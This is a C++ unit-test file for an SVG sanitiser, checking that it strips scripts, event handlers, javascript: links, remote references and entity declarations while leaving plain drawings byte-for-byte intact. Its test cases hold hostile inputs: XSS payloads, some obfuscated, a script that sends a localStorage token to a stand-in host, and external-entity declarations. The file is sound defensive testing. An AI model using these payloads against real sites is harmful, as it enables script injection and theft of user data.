// SVG pictures kept only as drawing: every way a picture could run script or reach outside is
// taken out, and a plain drawing comes back whole.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "kit_test/svg_coupes.hpp"
#include "kit_test/svg_eventail.hpp"
#include "kit_test/svg_plantages.hpp"
#include "types/image.hpp"
#include "types/image_svg.hpp"

namespace zarn {
namespace {

// Only ASCII letters change, whatever the locale; bytes of accented letters pass through
// untouched. That is enough here, since the pieces searched for are ASCII.
std::string minuscules(std::string s) {
  for (char& c : s)
    if (c >= 'A' && c <= 'Z') c = static_cast<char>(c - 'A' + 'a');
  return s;
}

// The two lists are searched differently: absents in a lower-cased copy of the result, so that
// OnClick cannot slip past onclick, and gardes in the result itself, where the case of names has
// to survive.
struct CasHostile {
  const char* nom;
  std::string svg;
  std::vector<std::string> absents;  // lower-case pieces the result must not hold
  std::vector<std::string> gardes;   // pieces of the drawing that must stay
};

// The root is left open on purpose: each case adds its content and its own closing tag. The xlink
// prefix is declared so that xlink:href in the cases is a real namespaced attribute.
const std::string DEBUT =
    R"s(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="10" height="10">)s";

// Several cases hide what they carry, so a plain text search of the input would miss it.
// "jav&#x61;script&#58;" is "javascript:" once the references are decoded, and in CSS "u\72l" is
// "url", since 72 is the hexadecimal code of r. Others build the link later: an animate or set
// aimed at href or onclick would write it while the picture is shown, so the element itself has to
// go. Each case also names pieces that must stay, so that emptying the picture would not pass.
std::vector<CasHostile> cas_hostiles() {
  return {
      {"script",
       DEBUT + R"s(<script>fetch('//x/'+localStorage.jeton)</script><rect width="5" height="5"/></svg>)s",
       {"script", "fetch", "localstorage"},
       {"<rect"}},
      {"script en CDATA",
       DEBUT + "<script><![CDATA[alert(1)]]></script><circle r=\"2\"/></svg>",
       {"script", "alert"},
       {"<circle"}},
      {"script d'un autre préfixe",
       DEBUT + R"s(<h:script xmlns:h="http://www.w3.org/1999/xhtml">alert(1)</h:script><g/></svg>)s",
       {"script", "alert", "xhtml"},
       {"<g"}},
      {"espace de noms XHTML par défaut",
       DEBUT + R"s(<g xmlns="http://www.w3.org/1999/xhtml"><script>alert(1)</script></g><path d="M0 0"/></svg>)s",
       {"script", "alert", "xhtml"},
       {"<path d=\"M0 0\""}},
      {"onload sur la racine",
       R"s(<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><g/></svg>)s",
       {"onload", "alert"},
       {"<g"}},
      {"gestionnaires en toutes lettres",
       DEBUT + R"s(<rect width="1" height="1" OnClick="alert(1)" onmouseover="alert(2)" onbegin="alert(3)"/></svg>)s",
       {"onclick", "onmouseover", "onbegin", "alert"},
       {"<rect"}},
      {"lien javascript:",
       DEBUT +
           R"s(<a href="javascript:alert(1)"><text>t</text></a><a xlink:href=" JavaScript:alert(2)"><text>u</text></a></svg>)s",
       {"javascript", "alert"},
       {">t</text>", ">u</text>"}},
      {"lien javascript: écrit en entités",
       DEBUT + R"s(<a href="jav&#x61;script&#58;alert(1)"><text>t</text></a></svg>)s",
       {"javascript", "alert"},
       {">t</text>"}},
      {"use et image d'ailleurs",
       DEBUT + R"s(<use href="https://ailleurs.example/a.svg#x"/><use xlink:href="/api/x.svg#y"/>)s"
               R"s(<image href="http://127.0.0.1:9/espion.png" width="1" height="1"/><feImage href="//x/y"/></svg>)s",
       {"ailleurs", "/api/", "127.0.0.1", "//x/y"},
       {"<use", "<image"}},
      {"animation qui écrit un lien",
       DEBUT +
           R"s(<a><animate attributeName="href" values="javascript:alert(1)"/><set attributeName="xlink:href" to="javascript:alert(2)"/>)s"
           R"s(<set attributeName="onclick" to="alert(3)"/><text>t</text></a></svg>)s",
       {"javascript", "alert", "<animate", "<set"},
       {">t</text>"}},
      {"foreignObject et iframe",
       DEBUT +
           R"s(<foreignObject width="9" height="9"><body xmlns="http://www.w3.org/1999/xhtml"><iframe src="javascript:alert(1)"/>)s"
           R"s(<img src="x" onerror="alert(2)"/></body></foreignObject><ellipse rx="1" ry="1"/></svg>)s",
       {"foreignobject", "iframe", "onerror", "alert", "<img"},
       {"<ellipse"}},
      {"feuille XSLT et commentaires",
       R"s(<?xml version="1.0"?><?xml-stylesheet type="text/xsl" href="data:text/xml,x"?><!-- <script>alert(1)</script> -->)s" +
           DEBUT + "<g/></svg>",
       {"xml-stylesheet", "xsl", "alert", "<!--"},
       {"<g"}},
      {"styles qui chargent",
       DEBUT +
           R"s(<style>@import url(//x/y.css); rect{fill:url(#g)}</style><style>g{background:url("https://x/e.png")}</style>)s"
           R"s(<style>.a{cursor:u\72l(//x)}</style><rect style="fill:url(http://x/p)" width="1" height="1"/>)s"
           R"s(<circle fill="url( 'https://x/f' )" r="1"/><path filter="url(#f)" style="stroke:image-set('//x/i' 1x)" d="M0 0"/></svg>)s",
       {"@import", "//x", "https://x", "http://x", "image-set", "\\72"},
       {"<rect", "<circle", "filter=\"url(#f)\""}},
      {"xml:base et attributs d'autres espaces",
       DEBUT +
           R"s(<g xml:base="https://x/" xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="click" xml:space="preserve"><rect width="1" height="1"/></g></svg>)s",
       {"xml:base", "https://x", "ev:event", "xml-events"},
       {"xml:space=\"preserve\"", "<rect"}},
      {"xlink lié à une autre adresse",
       R"s(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="https://x/"><g xmlns:xlink="https://y/"><use xlink:href="#a"/></g></svg>)s",
       {"https://x", "https://y"},
       {"xlink:href=\"#a\""}},
  };
}

TEST(ImageSvg, RetireToutCeQuiPourraitAgirOuSortir) {
  // SCOPED_TRACE adds the case name to each failure in its scope, including those whose message
  // shows only the SVG.
  for (const auto& c : cas_hostiles()) {
    SCOPED_TRACE(c.nom);
    const auto propre = assainir_svg(c.svg);
    // An assertion, not an expectation, because the lines below dereference the result. A failure
    // here ends the whole test, so later cases do not run.
    ASSERT_TRUE(propre) << c.svg;
    const std::string bas = minuscules(*propre);
    for (const auto& a : c.absents) EXPECT_EQ(bas.find(a), std::string::npos) << a << " dans " << *propre;
    for (const auto& g : c.gardes) EXPECT_NE(propre->find(g), std::string::npos) << g << " absent de " << *propre;
    // Cleaning must not make the picture unrecognisable: the type detection still has to see an
    // SVG in the text written out.
    EXPECT_EQ(reconnaitre_image(*propre), GenreImage::Svg) << *propre;
    // What comes out is already clean: a second pass changes nothing.
    EXPECT_EQ(assainir_svg(*propre), propre);
  }
}

// A sheet is written back whole, its pieces side by side: it is read whole. One whose pieces
// join into an outside address goes; one whose pieces join into a fragment stays as it was.
TEST(ImageSvg, UneFeuilleSeLitEntiere) {
  for (const auto& c : test::svg_references_coupees("http://ailleurs.example")) {
    SCOPED_TRACE(c.nom);
    const auto propre = assainir_svg(c.svg);
    ASSERT_TRUE(propre) << c.svg;
    const std::string bas = minuscules(*propre);
    // Neither "<style" nor "url" may remain, so the whole sheet must be gone, not just the address
    // inside it. The check after the loop covers the reverse case, where the sheet stays.
    for (const char* absent : {"ailleurs", "<style", "import", "url"})
      EXPECT_EQ(bas.find(absent), std::string::npos) << absent << " dans " << *propre;
    // The drawing beside the sheet must survive unchanged, down to its attribute order and the
    // short closing form.
    EXPECT_NE(propre->find("<rect width=\"5\" height=\"5\"/>"), std::string::npos) << *propre;
    EXPECT_EQ(assainir_svg(*propre), propre);
  }
  // The comment cuts "url" in two and the end of the CDATA section cuts the second reference after
  // its parenthesis. Read piece by piece, neither looks like a full reference; joined, they give
  // url(#g) and url(#h), both fragments of the same picture. So only the comment is dropped, while
  // the CDATA section keeps its markers and its place.
  const std::string interne = DEBUT + "<style>.a{fill:u<!-- -->rl(#g)}<![CDATA[.b{stroke:url(]]>#h)}</style></svg>";
  const auto propre = assainir_svg(interne);
  ASSERT_TRUE(propre);
  EXPECT_EQ(*propre, DEBUT + "<style>.a{fill:url(#g)}<![CDATA[.b{stroke:url(]]>#h)}</style></svg>");
}

TEST(ImageSvg, UnDessinSansRienDeTelResteLeMeme) {
  // Gathers harmless forms that lie close to refused ones: fragment links with and without the
  // xlink prefix, an embedded PNG in a data address, url() in a sheet, in a style and in an
  // attribute, and an animation aimed at transform instead of a link. The double space, the
  // escaped quotes and the accented text would show any blank collapsed or any character
  // rewritten.
  const std::string dessin =
      R"s(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="400" height="300" viewBox="0 0 400 300">)s"
      R"s(<title>Carte du royaume</title><defs><linearGradient id="g"><stop offset="0" stop-color="#123"/></linearGradient>)s"
      R"s(<filter id="f"><feGaussianBlur stdDeviation="2"/></filter><symbol id="arbre"><circle r="3"/></symbol></defs>)s"
      R"s(<style>.mer{fill:url(#g);stroke:#0af}</style>)s"
      R"s(<rect class="mer" width="400" height="300" style="fill:url(&quot;#g&quot;)"/>)s"
      R"s(<path d="M10 10 L390 290" filter="url(#f)" stroke-dasharray="4 2"/>)s"
      R"s(<use href="#arbre" x="20" y="30"/><use xlink:href="#arbre" x="40" y="30"/>)s"
      R"s(<image href="data:image/png;base64,iVBORw0KGgo=" width="4" height="4"/>)s"
      R"s(<a href="#nord"><text x="5" y="20" xml:space="preserve">Port  d’Élan &amp; &lt;Nord&gt;</text></a>)s"
      R"s(<animateTransform attributeName="transform" type="rotate" from="0" to="360" dur="9s"/></svg>)s";
  const auto propre = assainir_svg(dessin);
  ASSERT_TRUE(propre);
  // The comparison is on the whole text, so a changed quote, a moved attribute or a lost blank
  // fails the test as surely as a missing element.
  EXPECT_EQ(*propre, dessin);
}

TEST(ImageSvg, RefuseCeQuiNestPasUnDocumentSvg) {
  // The element name alone is not enough: a root called svg in the XHTML namespace is refused, and
  // so is an html root that holds a real SVG. Two roots in a row are not one XML document.
  const std::vector<std::pair<const char*, std::string>> cas = {
      {"vide", ""},
      {"mal formé", R"s(<svg xmlns="http://www.w3.org/2000/svg"><g></svg>)s"},
      {"une autre racine", R"s(<html><svg xmlns="http://www.w3.org/2000/svg"/></html>)s"},
      {"une racine d'un autre espace",
       R"s(<svg xmlns="http://www.w3.org/1999/xhtml"><script>alert(1)</script></svg>)s"},
      {"deux racines", R"s(<svg xmlns="http://www.w3.org/2000/svg"/><svg xmlns="http://www.w3.org/2000/svg"/>)s"},
      {"du texte", "<!-- <svg> -->pas du XML"},
  };
  for (const auto& [nom, svg] : cas) {
    // Both entry points are checked on the same input: the plain one must come back empty and the
    // other must give the reason, so they cannot drift apart.
    EXPECT_FALSE(assainir_svg(svg)) << nom;
    EXPECT_EQ(assainir_svg_motive(svg), tl::unexpected(RefusSvg::PasUnSvg)) << nom;
  }
}

// Entities are never expanded: what a reference spells would be lost or kept as its own text, so
// a picture whose document type declares any is refused, whatever it does with them.
TEST(ImageSvg, EntitesDeclareesRefusees) {
  // Stops just after the document type is closed, ready for a root element. It declares two
  // entities, one for the namespace address and one for a complete svg element, so a case can
  // refer to either or to neither.
  const std::string dtd = R"s(<?xml version="1.0"?><!DOCTYPE svg [<!ENTITY ns "http://www.w3.org/2000/svg">)s"
                          R"s(<!ENTITY racine "<svg xmlns='http://www.w3.org/2000/svg'/>">]>)s";
  struct Cas {
    const char* nom;
    std::string svg;
    tl::expected<std::string, RefusSvg> attendu;
  };
  // The refusal depends on the declaration, not on the use: entities that are declared and not
  // cited are refused too. A document type that declares none is accepted and left out of the
  // result. When the text is also badly formed, as in the last case, the reason given is PasUnSvg
  // instead of Entites.
  const Cas cas[] = {
      {"espace de noms d'une entité", dtd + R"s(<svg xmlns="&ns;"><rect width="1"/></svg>)s",
       tl::unexpected(RefusSvg::Entites)},
      {"racine d'une entité", dtd + "<x>&racine;</x>", tl::unexpected(RefusSvg::Entites)},
      {"espace de noms d'une entité, entités externes",
       R"s(<!DOCTYPE svg SYSTEM "file:///etc/x.dtd" [<!ENTITY % p SYSTEM "http://x/p"> %p;]>)s"
       R"s(<svg xmlns="&ns;"/>)s",
       tl::unexpected(RefusSvg::Entites)},
      {"une entité dans le texte, racine écrite en clair",
       R"s(<!DOCTYPE svg [<!ENTITY a "x">]><svg xmlns="http://www.w3.org/2000/svg"><text>&a;</text></svg>)s",
       tl::unexpected(RefusSvg::Entites)},
      {"entités déclarées et jamais citées", dtd + R"s(<svg xmlns="http://www.w3.org/2000/svg"><g/></svg>)s",
       tl::unexpected(RefusSvg::Entites)},
      {"un type de document sans sous-ensemble",
       R"s(<!DOCTYPE svg PUBLIC "-//W3C//DTD SVG 1.1//EN" "x.dtd"><svg xmlns="http://www.w3.org/2000/svg"><g/></svg>)s",
       std::string(R"(<svg xmlns="http://www.w3.org/2000/svg"><g/></svg>)")},
      {"un autre espace de noms, un type de document sans entité",
       R"s(<!DOCTYPE svg PUBLIC "-//W3C//DTD SVG 1.1//EN" "x.dtd"><svg xmlns="http://www.w3.org/1999/xhtml"/>)s",
       tl::unexpected(RefusSvg::PasUnSvg)},
      {"mal formé malgré ses entités", dtd + R"s(<svg xmlns="&ns;"><g></svg>)s", tl::unexpected(RefusSvg::PasUnSvg)},
  };
  for (const auto& c : cas) EXPECT_EQ(assainir_svg_motive(c.svg), c.attendu) << c.nom;
}

// What comes out is XML that any reader takes: characters XML forbids, even as references, go (a
// raw U+0001 was written "&#01;", which browsers refuse), ill-formed UTF-8 becomes U+FFFD, an
// attribute given twice or named outside ASCII goes.
TEST(ImageSvg, ToujoursDuXmlLisible) {
  struct Cas {
    const char* nom;
    std::string svg;
    std::string attendu;
  };
  const std::string debut = R"(<svg xmlns="http://www.w3.org/2000/svg">)";
  // Literals are split after escapes such as \x01 because a hexadecimal escape swallows all the
  // hexadecimal digits that follow: "\x01b" would be a single character. In the animated name,
  // dropping the control turns "hre", U+0012, "f" into "href", so the name has to be judged after
  // it is cleaned, and the set element goes. \xC3 followed by a parenthesis is a lead byte without
  // its continuation: it becomes one U+FFFD and the parenthesis stays. Of two attributes with the
  // same name, the first is kept.
  const Cas cas[] = {
      {"contrôle brut dans le texte",
       debut + "<text>a\x01"
               "b\x1F"
               "c\td</text></svg>",
       debut + "<text>abc\td</text></svg>"},
      {"contrôle brut dans un attribut",
       debut + "<text class=\"a\x01"
               "b\">t</text></svg>",
       debut + "<text class=\"ab\">t</text></svg>"},
      {"contrôles en références", debut + "<text x=\"&#1;1\">&#x2;a&#9;b&#xFFFE;</text></svg>",
       debut + "<text x=\"1\">a\tb</text></svg>"},
      {"contrôle dans une feuille", debut + "<style>rect{fill:red}\x01</style></svg>",
       debut + "<style>rect{fill:red}</style></svg>"},
      {"contrôle dans le nom animé",
       debut + "<rect><set attributeName=\"hre\x12"
               "f\" to=\"#a\"/></rect></svg>",
       debut + "<rect/></svg>"},
      // Written "<g></g>", it would read again as "<g/>": not what it gave the first time.
      {"texte fait de contrôles seuls", debut + "<g>\x14</g>\x01</svg>", debut + "<g/></svg>"},
      {"UTF-8 mal formé", debut + "<text>\xC3(\xFF</text></svg>",
       debut + "<text>\xEF\xBF\xBD(\xEF\xBF\xBD</text></svg>"},
      {"attribut donné deux fois", debut + R"(<rect width="1" width="2" height="3"/></svg>)",
       debut + R"(<rect width="1" height="3"/></svg>)"},
      {"nom d'attribut hors ASCII", debut + "<rect w\xC3\xA9=\"1\" height=\"3\"/></svg>",
       debut + R"(<rect height="3"/></svg>)"},
  };
  for (const auto& c : cas) {
    SCOPED_TRACE(c.nom);
    const auto propre = assainir_svg(c.svg);
    ASSERT_TRUE(propre);
    EXPECT_EQ(*propre, c.attendu);
    EXPECT_EQ(assainir_svg(*propre), propre);
  }
}

// A clean picture comes back as it was, not one byte longer: the xlink namespace is declared only
// where the picture declared or uses it.
TEST(ImageSvg, UnePropreNeGrossitPas) {
  // One picture has no xlink declaration and must not gain one; the other declares it without
  // using it and must not lose it.
  for (const std::string& svg : {
           std::string(R"(<svg xmlns="http://www.w3.org/2000/svg" width="4"><rect width="4"/></svg>)"),
           std::string(R"(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"/>)"),
       })
    EXPECT_EQ(assainir_svg(svg), svg);
  // Here the result is longer than the input: the prefix is used but was not declared, so the
  // declaration is added on the root. Without it, a namespace-aware reader could not resolve
  // xlink:href.
  EXPECT_EQ(assainir_svg(R"(<svg xmlns="http://www.w3.org/2000/svg"><use xlink:href="#a"/><g id="a"/></svg>)"),
            R"(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">)"
            R"(<use xlink:href="#a"/><g id="a"/></svg>)");
}

// ASCII text as UTF-16, little-endian, with its byte order mark.
std::string en_utf16(const std::string& ascii) {
  // FF FE is the mark for low byte first, so each character follows as its own byte and then a
  // zero: "<" becomes 3C 00. A text of n characters takes 2 + 2n bytes.
  std::string o = "\xFF\xFE";
  for (char c : ascii) {
    o += c;
    o += '\0';
  }
  return o;
}

// What the reader builds is bounded by what the bytes hold, counted before parsing: elements and
// attributes, whatever encoding the picture is in. What a picture makes a renderer draw is not the
// cleaner's to judge: references, copies, loops and the pictures that once ended the process go
// through as drawing.
TEST(ImageSvg, CeQueLeLecteurConstruitEstBorne) {
  // Root, n-1 groups: the bound exactly, then one more.
  const auto groupes = [](std::uint64_t n) {
    std::string svg = R"(<svg xmlns="http://www.w3.org/2000/svg">)";
    // Counting starts at 1 because the root is itself an element: for n = 3 this adds two groups.
    for (std::uint64_t i = 1; i < n; ++i) svg += "<g/>";
    return svg + "</svg>";
  };
  // n attributes on groups of ten, their quoted values holding what would otherwise count.
  const auto attributs = [](std::uint64_t n) {
    std::string svg = R"(<svg xmlns="http://www.w3.org/2000/svg">)";
    // Counting starts at 1 because the xmlns of the root is the first attribute. For n = 12 the
    // first group gets ten attributes and the second gets one: 1 + 10 + 1. Names restart at a0 on
    // each group, so none is given twice on the same element. Each value holds an equals sign,
    // apostrophes and a closing bracket, so a count that looked inside quotes would come out too
    // high.
    for (std::uint64_t i = 1; i < n;) {
      svg += "<g";
      for (int j = 0; j < 10 && i < n; ++j, ++i) svg += " a" + std::to_string(j) + "=\"x='1'=>\"";
      svg += "/>";
    }
    return svg + "</svg>";
  };
  const std::string latin1 = "<?xml version=\"1.0\" encoding=\"ISO-8859-1\"?>";
  struct Cas {
    const char* nom;
    std::string svg;
    // Empty when the picture must be accepted.
    std::optional<RefusSvg> refus;
  };
  // Each bound is tested on both sides: the exact number passes and one more is refused. The
  // UTF-16 rows repeat this with a zero after each byte, where a search for adjacent ASCII bytes
  // would count wrongly. Too many attributes give the same reason as too many elements.
  const Cas cas[] = {
      {"autant d'éléments que la borne", groupes(ELEMENTS_SVG_MAX), std::nullopt},
      {"un de plus", groupes(ELEMENTS_SVG_MAX + 1), RefusSvg::TropDElements},
      {"un de plus en UTF-16", en_utf16(groupes(ELEMENTS_SVG_MAX + 1)), RefusSvg::TropDElements},
      {"la borne en UTF-16", en_utf16(groupes(ELEMENTS_SVG_MAX)), std::nullopt},
      {"un de plus en Latin-1 déclaré", latin1 + groupes(ELEMENTS_SVG_MAX + 1), RefusSvg::TropDElements},
      {"autant d'attributs que la borne", attributs(ATTRIBUTS_SVG_MAX), std::nullopt},
      {"un attribut de plus", attributs(ATTRIBUTS_SVG_MAX + 1), RefusSvg::TropDElements},
      {"éventail de 2 sur 30 niveaux", test::svg_eventail(), std::nullopt},
      {"renvoi vers soi", R"(<svg xmlns="http://www.w3.org/2000/svg"><use id="u" href="#u"/></svg>)", std::nullopt},
      {"renvoi vers rien", R"(<svg xmlns="http://www.w3.org/2000/svg"><use href="#x"/></svg>)", std::nullopt},
  };
  for (const auto& c : cas) {
    SCOPED_TRACE(c.nom);
    const auto r = assainir_svg_motive(c.svg);
    if (c.refus)
      EXPECT_EQ(r, tl::unexpected(*c.refus));
    else
      EXPECT_TRUE(r.has_value());
  }
  for (const auto& p : test::svg_plantages()) EXPECT_TRUE(assainir_svg(p.svg)) << p.nom;
  // The sentence says what is too large.
  EXPECT_NE(phrase_refus_svg(RefusSvg::TropDElements).find("200 000"), std::string_view::npos);
}

// Whatever its encoding, a picture comes out in UTF-8, its text whole.
TEST(ImageSvg, ToutEncodageSortEnUtf8) {
  const std::string attendu = "<svg xmlns=\"http://www.w3.org/2000/svg\"><text>Forêt</text></svg>";
  // EA is ê in both Latin-1 and windows-1252, but alone it is not valid UTF-8. Its letter comes
  // out right only if the declared encoding is followed.
  const std::string corps = "<svg xmlns=\"http://www.w3.org/2000/svg\"><text>For\xEAt</text></svg>";
  std::string utf16 = "\xFF\xFE";
  for (char c : std::string("<svg xmlns=\"http://www.w3.org/2000/svg\"><text>For")) utf16 += {c, '\0'};
  // Added apart from the ASCII loops around it: ê is U+00EA, so in this byte order it is EA 00.
  utf16 += {'\xEA', '\0'};
  for (char c : std::string("t</text></svg>")) utf16 += {c, '\0'};
  // One expected text serves all rows, so the XML declaration and the byte order marks must be
  // gone from the result, not merely converted.
  const std::pair<const char*, std::string> cas[] = {
      {"Latin-1 déclaré", "<?xml version=\"1.0\" encoding=\"ISO-8859-1\"?>" + corps},
      {"windows-1252 déclaré", "<?xml version='1.0' encoding='windows-1252'?>" + corps},
      {"UTF-16 avec sa marque", utf16},
      {"UTF-8 avec sa marque", "\xEF\xBB\xBF" + attendu},
  };
  for (const auto& [nom, svg] : cas) EXPECT_EQ(assainir_svg(svg), attendu) << nom;
}

// The huge file of empty groups is refused, not drawn: 39 MiB of them.
TEST(ImageSvg, DesGroupesVidesParMillions) {
  // Each group takes four bytes, so 39 MiB holds about ten million of them. The root is closed
  // after the loop, which keeps the document well formed: the number of elements is then the only
  // ground for refusing it.
  std::string svg = R"(<svg xmlns="http://www.w3.org/2000/svg">)";
  while (svg.size() < (39u << 20)) svg += "<g/>";
  svg += "</svg>";
  EXPECT_EQ(assainir_svg_motive(svg), tl::unexpected(RefusSvg::TropDElements));
}

TEST(ImageSvg, UneImbricationProfondeNePeseQueSaTaille) {
  // Even levels carry a handler, 24,500 in all, and the script sits at the very bottom. The
  // picture must be accepted, so the depth alone is no ground for refusal, and a walk that called
  // itself once per level would need about 49,000 nested calls.
  constexpr int PROFONDEUR = 49'000;
  std::string svg = R"s(<svg xmlns="http://www.w3.org/2000/svg">)s";
  for (int i = 0; i < PROFONDEUR; ++i) svg += i % 2 ? "<g>" : "<g onclick=\"alert(1)\">";
  svg += "<script>alert(2)</script>";
  for (int i = 0; i < PROFONDEUR; ++i) svg += "</g>";
  svg += "</svg>";
  const auto propre = assainir_svg(svg);
  ASSERT_TRUE(propre);
  // One search covers both ends: alert(1) would remain if any level kept its handler, alert(2) if
  // the cleaning did not reach the innermost group.
  EXPECT_EQ(propre->find("alert"), std::string::npos);
}

}  // namespace
}  // namespace zarn
